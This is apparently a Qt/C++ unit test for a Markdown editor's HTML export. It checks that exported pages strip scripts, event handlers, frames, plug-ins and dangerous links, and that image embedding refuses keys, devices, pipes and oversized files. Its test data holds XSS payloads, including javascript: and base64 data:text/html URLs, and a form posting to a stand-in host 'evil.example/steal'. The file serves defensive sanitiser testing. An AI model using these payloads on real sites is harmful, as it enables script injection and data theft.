// The exported page, as the engine serialises the editing page: inert whatever
// the document holds, and standalone.

#include "export/exporthtml.h"
#include "support/faults.h"
#include "support/guitest.h"

#include <QImage>

class TestExport : public QObject
{
    Q_OBJECT

private slots:
    void nothingRuns_data();
    void nothingRuns();
    void localPicturesTravelWithThePage();
    void onlyPicturesOfBoundedSizeAreEmbedded_data();
    void onlyPicturesOfBoundedSizeAreEmbedded();
    void codeBlocksTakeTheExportedTheme();

private:
    static QString page(const QString &body)
    {
        return QStringLiteral("<html><head><meta charset=\"utf-8\"><meta http-equiv=\"Content-Security-Policy\""
                              " content=\"script-src qrc:\"></head><body class=\"markdown-body\" contenteditable=\"true\">%1</body></html>")
            .arg(body);
    }
};

void TestExport::nothingRuns_data()
{
    QTest::addColumn<QString>("body");
    QTest::addColumn<QStringList>("gone");
    QTest::addColumn<QString>("kept");
    const QStringList alert{QStringLiteral("alert")};
    // Only the document's body is searched: the inlined style sheets may well say "keyframes".
    QTest::newRow("script") << "<script>alert(1)</script><p>after</p>" << QStringList{"<script", "alert"} << "<p>after</p>";
    QTest::newRow("svg script") << "<svg><script>alert(2)</script><circle r=\"1\"></circle></svg>"
                                << QStringList{"<script", "alert"} << "<circle r=\"1\"></circle>";
    QTest::newRow("handlers") << "<img src=\"x.png\" onerror=\"alert(3)\"><p onclick=\"alert(4)\" ONMOUSEOVER=\"alert(5)\">p</p>"
                              << QStringList{"onerror", "onclick", "ONMOUSEOVER", "alert"} << "<p>p</p>";
    QTest::newRow("frames") << "<iframe srcdoc=\"<script>alert(6)</script>\"></iframe><frameset><frame src=\"f.html\"></frameset><p>k</p>"
                            << QStringList{"frame", "alert"} << "<p>k</p>";
    QTest::newRow("plug-ins") << "<object data=\"x.swf\"><param name=\"a\" value=\"b\"><embed src=\"y.swf\"></object><embed src=\"z.swf\"><p>k</p>"
                              << QStringList{"object", "embed", "param", ".swf"} << "<p>k</p>";
    QTest::newRow("form") << "<form action=\"https://evil.example/steal\"><input name=\"q\"><button formaction=\"javascript:alert(7)\">go</button></form>"
                          << QStringList{"<form", "</form", "evil.example", "javascript", "alert"} << "<input name=\"q\"><button>go</button>";
    QTest::newRow("base and refresh") << "<base href=\"https://evil.example/\"><meta http-equiv=\"refresh\" content=\"0;url=https://evil.example/\"><p>k</p>"
                                      << QStringList{"<base", "refresh", "evil.example"} << "<p>k</p>";
    QTest::newRow("script addresses") << "<a href=\"javascript:alert(8)\">a</a><a href=\" \tJaVa\nscript:alert(9)\">b</a><a href=\"https://x.example/\">c</a>"
                                      << alert << "<a>a</a><a>b</a><a href=\"https://x.example/\">c</a>";
    QTest::newRow("data addresses") << "<a href=\"data:text/html,&lt;script&gt;alert(13)&lt;/script&gt;\">d</a>"
                                       "<a href=\" DATA:Text/HTML;base64,PHNjcmlwdD5hbGVydCgxNCk8L3NjcmlwdD4=\">e</a>"
                                       "<a href=\"data:application/xhtml+xml,x\">f</a><img src=\"data:image/png;base64,iVBO\">"
                                    << QStringList{"text/html", "alert", "xhtml"}
                                    << "<a>d</a><a>e</a><a>f</a><img src=\"data:image/png;base64,iVBO\">";
    QTest::newRow("svg animation") << "<svg><a><animate attributeName=\"href\" values=\"javascript:alert(10)\"></animate><text>t</text></a></svg>"
                                   << alert << "<text>t</text>";
    QTest::newRow("noscript") << "<noscript><img src=\"x\" onerror=\"alert(11)\"></noscript><p>k</p>"
                              << QStringList{"noscript", "alert"} << "<p>k</p>";
    QTest::newRow("links") << "<link rel=\"import\" href=\"https://evil.example/x.html\"><p>k</p>"
                           << QStringList{"<link", "evil.example"} << "<p>k</p>";
    QTest::newRow("text that looks like markup") << "<!-- a <b> comment --><p>&lt;script&gt;alert(12)&lt;/script&gt;</p>"
                                                 << QStringList{"<script"} << "<p>&lt;script&gt;alert(12)&lt;/script&gt;</p>";
}

void TestExport::nothingRuns()
{
    QFETCH(QString, body);
    QFETCH(QStringList, gone);
    QFETCH(QString, kept);
    const QString html = makeStandaloneHtml(page(body));
    const QString exportedBody = html.mid(html.indexOf(QStringLiteral("<body")));
    for (const QString &text : gone)
        QVERIFY2(!exportedBody.contains(text, Qt::CaseInsensitive), qPrintable(text + QStringLiteral(" in ") + exportedBody));
    QVERIFY2(exportedBody.contains(kept), qPrintable(exportedBody));

    // The export's own policy, first in the head, in place of the editing page's.
    const QRegularExpression policy(QStringLiteral("^<html><head><meta http-equiv=\"Content-Security-Policy\" content=\"default-src 'none'; script-src 'none';[^\"]*\">"));
    QVERIFY2(policy.match(html).hasMatch(), qPrintable(html.left(300)));
    QCOMPARE(html.count(QStringLiteral("Content-Security-Policy")), 1);
}

void TestExport::localPicturesTravelWithThePage()
{
    QTemporaryDir folder;
    QImage image(3, 2, QImage::Format_RGB32);
    image.fill(Qt::red);
    const QString picture = folder.filePath(QStringLiteral("a picture.png"));
    QVERIFY(image.save(picture));
    const QByteArray png = GuiTest::readFile(picture);

    // As the editing page shows them: the file URL it resolved, the source as written aside.
    const QString html = makeStandaloneHtml(page(
        QStringLiteral("<p><img src=\"%1\" data-veltrane-src=\"a picture.png\" alt=\"a\">"
                       "<img src=\"file:///no/such/picture.png\"><img src=\"https://example.org/b.png\"></p>")
            .arg(QUrl::fromLocalFile(picture).toString(QUrl::FullyEncoded))));
    QVERIFY2(html.contains(QStringLiteral("<img src=\"data:image/png;base64,%1\" alt=\"a\">").arg(QString::fromLatin1(png.toBase64()))),
             qPrintable(html.mid(html.indexOf(QStringLiteral("<body")))));
    QVERIFY(!html.mid(html.indexOf(QStringLiteral("<body"))).contains(QStringLiteral("data-")));
    QVERIFY(html.contains(QStringLiteral("<img src=\"https://example.org/b.png\">")));
    QVERIFY(html.contains(QStringLiteral("<img src=\"file:///no/such/picture.png\">"))); // nothing to embed
}

void TestExport::onlyPicturesOfBoundedSizeAreEmbedded_data()
{
    QTest::addColumn<QString>("kind");
    QTest::addColumn<bool>("embedded");
    QTest::newRow("a picture named as text") << "png as txt" << true;
    QTest::newRow("a key named as a picture") << "text as png" << false;
    QTest::newRow("a device that never ends") << "/dev/zero" << false;
    QTest::newRow("a pipe") << "pipe" << false;
    QTest::newRow("a picture too large") << "huge png" << false;
}

void TestExport::onlyPicturesOfBoundedSizeAreEmbedded()
{
    QFETCH(QString, kind);
    QFETCH(bool, embedded);
    QTemporaryDir folder;
    QImage image(3, 2, QImage::Format_RGB32);
    image.fill(Qt::blue);
    QString path = folder.filePath(QStringLiteral("named"));
    std::unique_ptr<Faults::Pipe> pipe;
    if (kind == QLatin1String("png as txt") || kind == QLatin1String("huge png")) {
        QVERIFY(image.save(path, "PNG"));
        if (kind == QLatin1String("huge png"))
            QVERIFY(QFile(path).resize(qint64(200) << 20)); // sparse
    } else if (kind == QLatin1String("text as png")) {
        QVERIFY(GuiTest::writeFile(path, "-----BEGIN OPENSSH PRIVATE KEY-----\nsecret\n"));
    } else if (kind == QLatin1String("pipe")) {
#ifdef Q_OS_UNIX
        pipe = std::make_unique<Faults::Pipe>(path);
        QVERIFY(pipe->isMade());
#else
        QSKIP("named pipes are Unix ones");
#endif
    } else {
        path = kind;
        if (!QFileInfo::exists(path))
            QSKIP("no such device here");
    }
    const QString source = QUrl::fromLocalFile(path).toString(QUrl::FullyEncoded);
    const QString html = makeStandaloneHtml(page(QStringLiteral("<p><img src=\"%1\"></p>").arg(source)));
    const QString body = html.mid(html.indexOf(QStringLiteral("<body")));
    QCOMPARE(body.contains(QStringLiteral("<img src=\"data:image/png;base64,")), embedded);
    if (!embedded)
        QVERIFY2(body.contains(QStringLiteral("<img src=\"%1\">").arg(source)), qPrintable(body.left(500)));
    QVERIFY(!pipe || !pipe->wasOpened());
}

void TestExport::codeBlocksTakeTheExportedTheme()
{
    // A page shown dark: its mark on the root, its code blocks in the dark theme.
    const QString shown = page(QStringLiteral("<div class=\"CodeMirror cm-s-nord\" contenteditable=\"false\">x</div>"
                                              "<pre class=\"cm-s-nord static\"><code>y</code></pre><p>cm-s-nord</p>"))
                              .replace(QStringLiteral("<html>"), QStringLiteral("<html class=\"dark\">"));
    const auto bodyOf = [](const QString &html) { return html.mid(html.indexOf(QStringLiteral("<body"))); };

    const QString light = makeStandaloneHtml(shown, QString(), QStringLiteral("default"));
    QVERIFY2(bodyOf(light).contains(QStringLiteral("<div class=\"CodeMirror cm-s-default\">x</div>"
                                                   "<pre class=\"cm-s-default static\"><code>y</code></pre><p>cm-s-nord</p>")),
             qPrintable(bodyOf(light)));
    QVERIFY(light.startsWith(QStringLiteral("<html><head>")));
    QVERIFY(!light.contains(QStringLiteral(".cm-s-nord")));

    const QString dark = makeStandaloneHtml(shown, QString(), QStringLiteral("nord"));
    QVERIFY(bodyOf(dark).contains(QStringLiteral("<div class=\"CodeMirror cm-s-nord\">x</div>")));
    QVERIFY(dark.contains(QString::fromUtf8(GuiTest::readFile(QStringLiteral(":/lib/codemirror/theme/nord.css")))));
    // A name that is no theme takes nothing from elsewhere.
    QVERIFY(bodyOf(makeStandaloneHtml(shown, QString(), QStringLiteral("../x"))).contains(QStringLiteral("cm-s-default static")));
}

QTEST_MAIN(TestExport)
#include "tst_export.moc"
